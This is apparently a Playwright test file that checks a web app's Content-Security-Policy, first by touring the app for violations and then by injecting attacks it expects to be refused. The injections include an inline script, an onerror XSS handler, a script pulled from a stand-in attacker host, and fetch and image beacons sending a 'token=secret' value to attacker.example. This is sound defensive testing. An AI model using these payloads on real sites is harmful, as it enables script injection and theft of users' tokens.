/*
 * Checks the Content-Security-Policy from both sides: a tour of the app must leave the violation
 * list empty, and each injection attempt must add the directive that refuses it. Both sides rest
 * on watchPolicy, which has to run before the first navigation and returns an array that goes on
 * filling while the test acts. An attempt that got through would set window.injected or show up in
 * the list of foreign URLs, so a refusal is proved by the report, the unset marker and the absence
 * of any request together.
 */
import { expect, type Page, test } from '@playwright/test';
import { openMainPage } from './launch.ts';

// The built page runs under its Content-Security-Policy: the app itself never trips it, and what an
// attacker might inject (inline code, code or requests to another host) is refused.

const FOREIGN = 'https://attacker.example';

interface Violation {
  directive: string;
  blocked: string;
}

/** Records every policy violation of the page, and the console's policy errors, across navigations. */
async function watchPolicy(page: Page): Promise<Violation[]> {
  const seen: Violation[] = [];
  // The exposed function outlives navigations, so violations from several page.goto calls in one
  // test gather in the same array.
  await page.exposeFunction('reportPolicyViolation', (violation: Violation) => seen.push(violation));
  // The init script runs in every new document ahead of the page's own scripts, so violations
  // during start-up are caught too. Registered after page.goto, it would miss the document already
  // loaded.
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) =>
      (window as unknown as { reportPolicyViolation: (v: Violation) => void }).reportPolicyViolation({
        directive: event.effectiveDirective,
        blocked: event.blockedURI,
      }),
    );
  });
  // One refusal can be recorded twice, by the event with its directive and here as "console", so
  // callers must not count entries.
  page.on('console', (message) => {
    if (message.type() === 'error' && /Content Security Policy/i.test(message.text())) {
      seen.push({ directive: 'console', blocked: message.text() });
    }
  });
  // This is the live array, not a snapshot: read it only after the actions under test.
  return seen;
}

test('using the app trips no policy violation', async ({ page }) => {
  const violations = await watchPolicy(page);

  // Launch advert, the four tabs and their pictures.
  await page.goto('/');
  await expect(page.getByRole('button', { name: /^跳过/ })).toBeVisible();
  await openMainPage(page);
  for (const [tab, name] of [
    ['分类', 'ClassifyPage'],
    ['榜单', 'RankPage'],
    ['我的', 'MinePage'],
    ['首页', 'HomePage'],
  ] as const) {
    await page.getByRole('tab', { name: tab }).tap();
    await expect(page.locator(`[data-page="${name}"]`)).toBeVisible();
  }

  // The common views: dialogs, the gallery and its saving, the framed web page.
  await page.goto('/?route=__views');
  await page.getByRole('button', { name: '退出登录对话框' }).tap();
  await page.getByRole('dialog').getByRole('button', { name: '取消', exact: true }).tap();
  await expect(page.getByRole('dialog')).toHaveCount(0);
  await page.getByRole('button', { name: '图片 1' }).tap();
  // The wait starts before the tap, because a download that began first would go unnoticed; it is
  // awaited only afterwards.
  const download = page.waitForEvent('download');
  await page.getByRole('button', { name: '保存图片' }).tap();
  await download;
  await expect(page.getByText('保存成功')).toBeVisible();
  await page.goBack();
  await page.getByRole('button', { name: '打开协议页' }).tap();
  await expect(
    page.frameLocator('iframe.protocol-frame').getByRole('heading', { name: '隐私政策示例' }),
  ).toBeVisible();

  // The SMS-code login against the sample service, and the city picker.
  await page.goto('/?route=__login');
  await page.getByRole('button', { name: '需要登录的操作' }).tap();
  const login = page.locator('[data-page="Login"]');
  await login.getByPlaceholder('输入手机号码').fill('13912345678');
  await login.getByRole('button', { name: '获取验证码' }).tap();
  // Seeing the countdown at 59 shows that the code request went through before the code is typed.
  await expect(login.getByRole('button', { name: '重新获取(59)' })).toBeVisible();
  await login.getByPlaceholder('输入验证码').fill('123456');
  await login.getByText('我已阅读并同意').tap();
  await login.getByRole('button', { name: '登录' }).tap();
  await expect(page.getByTestId('login')).toHaveText('已登录');
  await page.goto('/?route=__city');
  await page.getByRole('button', { name: '选择城市' }).tap();
  await expect(page.getByText('热门城市')).toBeVisible();

  // Comparing with an empty array instead of checking the length makes a failure print each
  // directive and blocked address.
  expect(violations).toEqual([]);
});

test.describe('injected content is refused', () => {
  // Each entry holds the test's name, the function to run in the page and the directive expected
  // to refuse it. The function is serialised into the browser and cannot see this module's
  // constants, so the foreign host arrives as its argument.
  const attempts: [string, (foreign: string) => void, string][] = [
    [
      'an inline script element',
      () => {
        const script = document.createElement('script');
        script.textContent = 'window.injected = "inline script";';
        document.head.append(script);
      },
      'script-src-elem',
    ],
    [
      'an event handler in inserted markup',
      () => {
        const box = document.createElement('div');
        // Scripts inserted through innerHTML never run, but handler attributes can. The address
        // "data:," holds no picture, so loading fails and onerror would fire if the policy let it.
        box.innerHTML = '<img src="data:," onerror="window.injected = \'handler\'">';
        document.body.append(box);
      },
      'script-src-attr',
    ],
    [
      'a script from another host',
      (foreign) => {
        const script = document.createElement('script');
        script.src = `${foreign}/steal.js`;
        document.head.append(script);
      },
      'script-src-elem',
    ],
    [
      'a request to another host',
      (foreign) => {
        // Only a fulfilled request sets the marker; the empty second handler keeps the expected
        // refusal from becoming an unhandled rejection.
        void fetch(`${foreign}/collect?token=secret`).then(
          () => {
            (window as unknown as { injected: string }).injected = 'request';
          },
          () => undefined,
        );
      },
      'connect-src',
    ],
    [
      'a picture from another host',
      (foreign) => {
        const image = new Image();
        image.onload = () => {
          (window as unknown as { injected: string }).injected = 'picture';
        };
        image.src = `${foreign}/pixel.svg?token=secret`;
      },
      'img-src',
    ],
  ];

  for (const [name, inject, directive] of attempts) {
    test(name, async ({ page }) => {
      const reached: string[] = [];
      // Requests to the foreign host are answered here, with a working script or a picture open to
      // cross-origin reads. Without the policy each attempt would therefore succeed, so a failure
      // cannot be put down to an unreachable host or to CORS.
      await page.context().route(`${FOREIGN}/**`, (route) => {
        reached.push(route.request().url());
        const url = route.request().url();
        return url.endsWith('.js')
          ? route.fulfill({ contentType: 'text/javascript', body: 'window.injected = "foreign script";' })
          : route.fulfill({
              contentType: 'image/svg+xml',
              headers: { 'access-control-allow-origin': '*' },
              body: '<svg xmlns="http://www.w3.org/2000/svg" width="1" height="1"/>',
            });
      });
      const violations = await watchPolicy(page);
      await page.goto('/?route=__views');
      await expect(page.locator('[data-page="CommonViewsPage"]')).toBeVisible();

      await page.evaluate(inject, FOREIGN);
      // Reports come back from the browser asynchronously, hence the poll. It also holds back the
      // two checks below until the attempt has been dealt with.
      await expect.poll(() => violations.map((v) => v.directive)).toContain(directive);
      expect(
        await page.evaluate(() => (window as unknown as { injected?: string }).injected),
      ).toBeUndefined();
      expect(reached).toEqual([]);
    });
  }
});
